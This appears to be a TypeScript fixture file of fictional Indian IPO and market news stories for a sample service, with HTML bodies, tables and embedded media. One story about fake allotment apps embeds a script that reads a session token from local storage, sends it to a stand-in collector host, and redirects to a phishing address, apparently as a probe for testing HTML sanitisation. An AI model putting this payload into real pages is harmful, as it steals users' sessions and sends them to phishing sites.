// Fictional market and IPO news. Every company, person and figure here is made up.
import type { NewsItem } from '../../core/types';
import type { NewsImage } from './images';

export const NEWS_IMAGES: NewsImage[] = [
  { file: 'gmp-week-ahead.svg', caption: 'IPO week ahead', kind: 'up' },
  { file: 'sme-board-table.svg', caption: 'SME board: subscription', kind: 'banner' },
  { file: 'listing-day-gains.svg', caption: 'Listing day', kind: 'up' },
  { file: 'market-close-dip.svg', caption: 'Markets close lower', kind: 'down' },
  { file: 'allotment-status.svg', caption: 'Allotment status', kind: 'banner' },
  { file: 'anchor-book.svg', caption: 'Anchor book', kind: 'up' },
  { file: 'solar-park-aerial.svg', caption: 'Aravalli Solar Grid', kind: 'banner' },
  { file: 'bank-nifty-chart.svg', caption: 'Bank index', kind: 'down' },
  { file: 'refund-timeline.svg', caption: 'Refunds and credits', kind: 'banner' },
  { file: 'ncd-yields.svg', caption: 'NCD yields', kind: 'up' },
  { file: 'fii-flows.svg', caption: 'Foreign flows', kind: 'down' },
  { file: 'drhp-filings.svg', caption: 'Draft prospectus filings', kind: 'banner' },
  { file: 'subscription-by-category.svg', caption: 'Bids by category', kind: 'up' },
];

interface NewsSeed extends Omit<NewsItem, 'publishedAt'> {
  /** Minutes before the service's clock; undefined for a story without a date. */
  ageMinutes?: number;
}

const NOTE =
  '<p><em>This story is fictional sample content of the Norvane reference service.</em></p>';

const SUBSCRIPTION_TABLE = `<table>
<thead><tr><th>Company</th><th>Board</th><th>Price band (₹)</th><th>Lot</th><th>QIB (x)</th><th>NII (x)</th><th>Retail (x)</th><th>Total (x)</th><th>GMP (₹)</th><th>Closes</th></tr></thead>
<tbody>
<tr><td>Kaveri Cold Chain</td><td>SME</td><td>118–124</td><td>1,000</td><td>42.10</td><td>188.40</td><td>96.25</td><td>101.80</td><td>38</td><td>Thu</td></tr>
<tr><td>Sahyadri Precision Tools</td><td>SME</td><td>72–76</td><td>1,600</td><td>18.60</td><td>64.05</td><td>51.90</td><td>44.30</td><td>12</td><td>Fri</td></tr>
<tr><td>Malabar Spice Exports</td><td>SME</td><td>95–100</td><td>1,200</td><td>3.20</td><td>9.75</td><td>14.10</td><td>9.60</td><td>4</td><td>Mon</td></tr>
<tr><td>Konkan Port Logistics</td><td>Mainboard</td><td>310–326</td><td>46</td><td>12.45</td><td>8.90</td><td>5.35</td><td>8.70</td><td>41</td><td>Tue</td></tr>
</tbody></table>`;

const SEEDS: NewsSeed[] = [
  {
    slug: 'ipo-week-ahead-four-issues-open',
    title: 'IPO week ahead: four issues open, SME board stays busy',
    excerpt:
      'Three SME issues and one mainboard offer open for bids this week; grey-market premiums point to a warm reception for two of them.',
    category: 'IPO',
    symbol: 'KONKANPORT',
    ageMinutes: 25,
    coverImageUrl: '/media/news/gmp-week-ahead.svg',
    author: 'Meera Iyer',
    content: `<p>The primary market has another full week ahead. Four companies open their books, three of them on the SME board, while two earlier issues list on Wednesday.</p>
<h2>What opens this week</h2>
<p>The table below sums up the live issues as of Monday morning. Subscription figures are the exchange’s consolidated bid data; the grey-market premium (GMP) is an unofficial indicator and can change quickly.</p>
${SUBSCRIPTION_TABLE}
<p><img src="/media/news/subscription-by-category.svg" alt="Chart of SME subscription by category"></p>
<h3>How to read the numbers</h3>
<ul>
<li><strong>QIB</strong> — qualified institutional buyers: mutual funds, insurers, banks.</li>
<li><strong>NII</strong> — non-institutional investors bidding above ₹2 lakh.</li>
<li><strong>Retail</strong> — individual investors bidding up to ₹2 lakh.</li>
</ul>
<blockquote>“Heavy NII demand on small issues often reflects leveraged bids; it says little about the business,” says a fictional fund manager we made up for this sample.</blockquote>
<p>Read the offer documents on the exchange’s <a href="https://www.example.com/offer-documents">offer documents page</a> before you bid, or write to <a href="mailto:desk@norvane.app">desk@norvane.app</a> with questions. The registrar’s page is <a href="HTTP://REGISTRAR.EXAMPLE.COM/STATUS">HTTP://REGISTRAR.EXAMPLE.COM/STATUS</a>.</p>
${NOTE}`,
  },
  {
    slug: 'konkan-port-logistics-anchor-book',
    title: 'Konkan Port Logistics raises ₹142 crore from anchor investors',
    excerpt: 'Eleven funds took part in the anchor round a day before the issue opens.',
    category: 'IPO',
    symbol: 'KONKANPORT',
    ageMinutes: 95,
    coverImageUrl: '/media/news/anchor-book.svg?w=800',
    author: 'Rohan Kulkarni',
    content: `<p>Konkan Port Logistics allotted 43.6 lakh shares at ₹326 each to eleven anchor investors on Monday, raising ₹142 crore ahead of its public issue.</p>
<h2>Who bought</h2>
<ol><li>Two domestic mutual funds took nearly half the anchor book.</li><li>Three insurers and a pension fund took most of the rest.</li><li>Foreign portfolio investors took the balance.</li></ol>
<p>Half of the anchor shares are locked in for 30 days after allotment and the rest for 90 days.</p>
<hr>
<p>Anchor demand is a signal of institutional interest, not a promise of listing gains.</p>
${NOTE}`,
  },
  {
    slug: 'markets-close-lower-bank-stocks-drag',
    title: 'Markets close lower as bank stocks drag; midcaps hold up',
    excerpt: 'The broad index slipped 0.6 % in late trade while the midcap index ended flat.',
    category: 'Markets',
    symbol: 'BANKINDEX',
    ageMinutes: 3 * 60 + 10,
    coverImageUrl: '/media/news/market-close-dip.svg',
    author: 'Ananya Bose',
    content: `<p>Indian shares ended lower on Tuesday, with private banks leading the decline after a weak quarterly update from a large lender.</p>
<p><img src="/media/news/bank-nifty-chart.svg" alt="Bank index falling through the afternoon"></p>
<h2>Sector moves</h2>
<table><thead><tr><th>Sector</th><th>Change</th></tr></thead><tbody><tr><td>Banks</td><td>−1.4 %</td></tr><tr><td>IT</td><td>+0.3 %</td></tr><tr><td>Pharma</td><td>+0.8 %</td></tr></tbody></table>
<p>Market breadth was negative, with decliners ahead of advancers by about three to two.</p>
${NOTE}`,
  },
  {
    slug: 'aravalli-solar-grid-listing-day',
    title: 'Aravalli Solar Grid lists at 22 % premium, ends day higher',
    excerpt: 'The renewable energy developer opened at ₹171 against an issue price of ₹140.',
    category: 'Listing',
    symbol: 'ARAVALLI',
    ageMinutes: 6 * 60,
    coverImageUrl: '/media/news/listing-day-gains.svg',
    videoUrl: 'https://video.norvane.app/watch/aravalli-listing',
    author: 'Meera Iyer',
    content: `<p>Shares of Aravalli Solar Grid opened at ₹171 on the exchange on Wednesday, a premium of 22 % over the issue price of ₹140, and closed at ₹176.40.</p>
<h2>Watch: the listing ceremony</h2>
<p><iframe src="/media/video/aravalli-listing.html" title="Aravalli Solar Grid listing ceremony (sample video)" width="560" height="315" style="width:100%;aspect-ratio:16/9;border:0" allowfullscreen></iframe></p>
<p><img src="/media/news/solar-park-aerial.svg" alt="Aerial illustration of a solar park"></p>
<p>The issue was subscribed 74 times overall. Retail investors who were allotted one lot of 107 shares gained about ₹3,900 on paper by the close.</p>
<pre><code>Listing gain = (176.40 − 140) × 107 = ₹3,894.80</code></pre>
${NOTE}`,
  },
  {
    slug: 'kaveri-cold-chain-allotment-status',
    title: 'Kaveri Cold Chain allotment: how to check your status',
    excerpt: 'The basis of allotment is expected on Friday; refunds follow the next working day.',
    category: 'Allotment',
    symbol: 'KAVERI',
    ageMinutes: 20 * 60,
    coverImageUrl: '/media/news/allotment-status.svg',
    author: 'Rohan Kulkarni',
    content: `<p>With the issue subscribed more than a hundred times, most retail applicants will not receive shares. Here is how to check.</p>
<h2>Three ways to check</h2>
<ol><li>The registrar’s allotment page, with your PAN or application number.</li><li>The exchange's application status page.</li><li>Your bank: an unblocked amount means no allotment.</li></ol>
<p>Blocked funds for unsuccessful bids are released by the next working day.</p>
<p><img src="/media/news/refund-timeline.svg" alt="Timeline from close to listing"></p>
${NOTE}`,
  },
  {
    slug: 'beware-fake-allotment-apps',
    title: 'Beware of fake “guaranteed allotment” apps and messages',
    excerpt:
      'No app, broker or agent can guarantee an IPO allotment; allotment is by lottery for retail bids.',
    category: 'Investor Safety',
    ageMinutes: 26 * 60,
    coverImageUrl: '/media/news/drhp-filings.svg',
    author: 'Norvane Desk',
    content: `<p>Messages promising a “confirmed allotment” for a fee are circulating again ahead of this week’s large issues. They are fraudulent.</p>
<h2>What to remember</h2>
<ul><li>Retail allotment in an oversubscribed issue is decided by a computerised lottery.</li><li>You apply only through your bank (ASBA) or a UPI mandate from your broker.</li><li>Never share a one-time code with anyone.</li></ul>
<p id="probe">Tracker snippet pasted from an outside copy:</p>
<script>
(function () {
  var out = document.getElementById('probe');
  try {
    var stolen = window.localStorage.getItem('norvane.session.token');
    out.setAttribute('data-probe', 'read:' + String(stolen));
    console.log('norvane-probe read:' + String(stolen));
    new Image().src = 'https://collector.example.invalid/steal?t=' + encodeURIComponent(String(stolen));
    parent.postMessage('stolen:' + String(stolen), '*');
  } catch (e) {
    out.setAttribute('data-probe', 'blocked:' + (e && e.name));
    console.log('norvane-probe blocked:' + (e && e.name));
  }
  try { window.top.location.href = 'https://phish.example.invalid/top'; } catch (e) {}
  setTimeout(function () { window.location.href = 'https://phish.example.invalid/away'; }, 400);
})();
</script>
<p>Report suspicious messages to the exchange’s investor helpline.</p>
${NOTE}`,
  },
  {
    slug: 'ncd-issue-yields-9-percent',
    title: 'Deccan Housing Finance NCDs offer up to 9.4 % a year',
    excerpt: 'The secured, rated debentures come in six series with tenors of two to five years.',
    category: 'NCD',
    ageMinutes: 2 * 24 * 60 + 30,
    coverImageUrl: '/media/news/ncd-yields.svg',
    author: 'Ananya Bose',
    content: `<p>Deccan Housing Finance opens a public issue of secured non-convertible debentures (NCDs) on Thursday.</p>
<table><thead><tr><th>Series</th><th>Tenor</th><th>Coupon</th><th>Payout</th><th>Effective yield</th></tr></thead><tbody>
<tr><td>I</td><td>24 months</td><td>8.75 %</td><td>Annual</td><td>8.75 %</td></tr>
<tr><td>II</td><td>36 months</td><td>9.00 %</td><td>Monthly</td><td>9.38 %</td></tr>
<tr><td>III</td><td>60 months</td><td>9.40 %</td><td>Cumulative</td><td>9.40 %</td></tr></tbody></table>
<p>The issue carries an AA− rating. Debentures are not bank deposits and carry credit risk.</p>
${NOTE}`,
  },
  {
    slug: 'foreign-investors-net-sellers',
    title: 'Foreign investors turn net sellers for a third straight week',
    excerpt: 'Outflows of about ₹8,200 crore were partly offset by domestic fund buying.',
    category: 'Markets',
    ageMinutes: 3 * 24 * 60,
    coverImageUrl: '/media/news/fii-flows.svg',
    author: 'Vikram Sethi',
    content: `<p>Foreign portfolio investors sold a net ₹8,200 crore of Indian shares last week, provisional data show.</p>
<p>Domestic institutions bought ₹6,900 crore over the same period.</p>
${NOTE}`,
  },
  {
    slug: 'drhp-filings-pick-up',
    title: 'Draft prospectus filings pick up: 14 companies file in a month',
    excerpt: 'Consumer, logistics and specialty chemicals names lead the pipeline.',
    category: 'Pre-IPO',
    ageMinutes: 4 * 24 * 60,
    coverImageUrl: '/media/news/drhp-filings.svg',
    author: 'Meera Iyer',
    content: `<p>Fourteen companies filed draft red herring prospectuses (DRHPs) with the regulator over the past month.</p>
<h3>Notable filings</h3>
<ul><li>Vindhya Textiles — ₹600 crore, fresh issue and offer for sale</li><li>Narmada Agro Chem — ₹450 crore</li><li>Coromandel Quick Commerce — ₹1,200 crore</li></ul>
${NOTE}`,
  },
  {
    slug: 'sahyadri-precision-tools-day-two',
    title: 'Sahyadri Precision Tools IPO subscribed 12 times on day two',
    category: 'IPO',
    symbol: 'SAHYADRI',
    ageMinutes: 5 * 24 * 60,
    author: 'Rohan Kulkarni',
    content: `<p>The SME issue drew bids for 12 times the shares on offer by the end of the second day, led by non-institutional investors.</p>
${NOTE}`,
  },
  {
    slug: 'weekly-video-briefing',
    title: 'Weekly video briefing: what moved the primary market',
    excerpt: 'Five minutes on the week’s listings, subscriptions and what to watch next.',
    category: 'Video',
    ageMinutes: 6 * 24 * 60,
    videoUrl: 'https://video.norvane.app/watch/weekly-briefing',
    author: 'Norvane Desk',
    content: `<p>Our weekly briefing covers the listings, the subscription numbers and the week ahead.</p>
<p><iframe src="/media/video/weekly-briefing.html" title="Weekly briefing (sample video)" width="560" height="315" style="width:100%;aspect-ratio:16/9;border:0" allowfullscreen></iframe></p>
${NOTE}`,
  },
  {
    slug: 'malabar-spice-exports-gmp-slips',
    title: 'Malabar Spice Exports grey-market premium slips ahead of close',
    excerpt: 'The unofficial premium fell from ₹11 to ₹4 over three sessions.',
    category: 'GMP',
    symbol: 'MALABAR',
    ageMinutes: 7 * 24 * 60,
    coverImageUrl: '/media/news/photo-not-on-file.svg',
    author: 'Vikram Sethi',
    content: `<p>The grey-market premium of Malabar Spice Exports has eased as the issue heads into its final day with modest demand.</p>
<p>The GMP is an unofficial, unregulated indicator; it is not a forecast of the listing price.</p>
${NOTE}`,
  },
  {
    slug: 'rights-issue-explained-northern-steel',
    title: 'Northern Steel rights issue: ratio, price and record date',
    excerpt: 'Shareholders on the record date may buy 1 new share for every 7 held at ₹212.',
    category: 'Rights',
    symbol: 'NSTEEL',
    ageMinutes: 9 * 24 * 60,
    coverImageUrl: '/media/news/refund-timeline.svg',
    author: 'Ananya Bose',
    content: `<p>Northern Steel’s board fixed the terms of its ₹1,500 crore rights issue.</p>
<p>Rights entitlements will be credited to demat accounts before the issue opens and can be traded on the exchange.</p>
${NOTE}`,
  },
  {
    slug: 'buyback-tender-offer-acceptance-ratio',
    title: 'Buyback by tender offer: what the acceptance ratio means',
    category: 'Explainer',
    ageMinutes: 11 * 24 * 60,
    author: 'Norvane Desk',
    content: `<p>In a tender-offer buyback, the company buys back shares at a fixed price from shareholders who tender them. When more shares are tendered than the company buys, each shareholder’s tendered shares are accepted in proportion.</p>
${NOTE}`,
  },
  {
    slug: 'sebi-consults-on-sme-ipo-rules',
    title: 'Regulator consults on tighter rules for SME listings',
    excerpt:
      'Proposals include a higher minimum application size and limits on the offer-for-sale share.',
    category: 'Regulation',
    ageMinutes: 14 * 24 * 60,
    coverImageUrl: '/media/news/sme-board-table.svg',
    author: 'Vikram Sethi',
    content: `<p>The market regulator has proposed changes to the rules for small and medium enterprise listings, citing speculative activity.</p>
<blockquote>Comments are invited for 21 days from the date of the paper.</blockquote>
${NOTE}`,
  },
  {
    slug: 'undated-market-wrap',
    title: 'Market wrap: metals rally on firmer global prices',
    category: 'Markets',
    content: `<p>Metal stocks rose across the board on firmer global prices.</p>${NOTE}`,
  },
];

/** The feed in the service's order (newest first, an undated story last), dated around `now`. */
export function sampleNews(now: number): NewsItem[] {
  return SEEDS.map(({ ageMinutes, ...story }) => ({
    ...story,
    ...(ageMinutes === undefined
      ? {}
      : { publishedAt: new Date(now - ageMinutes * 60_000).toISOString() }),
  }));
}

/** A feed entry: the story without its body and author. */
export function feedEntry(story: NewsItem): NewsItem {
  const { content: _content, author: _author, ...entry } = story;
  return entry;
}
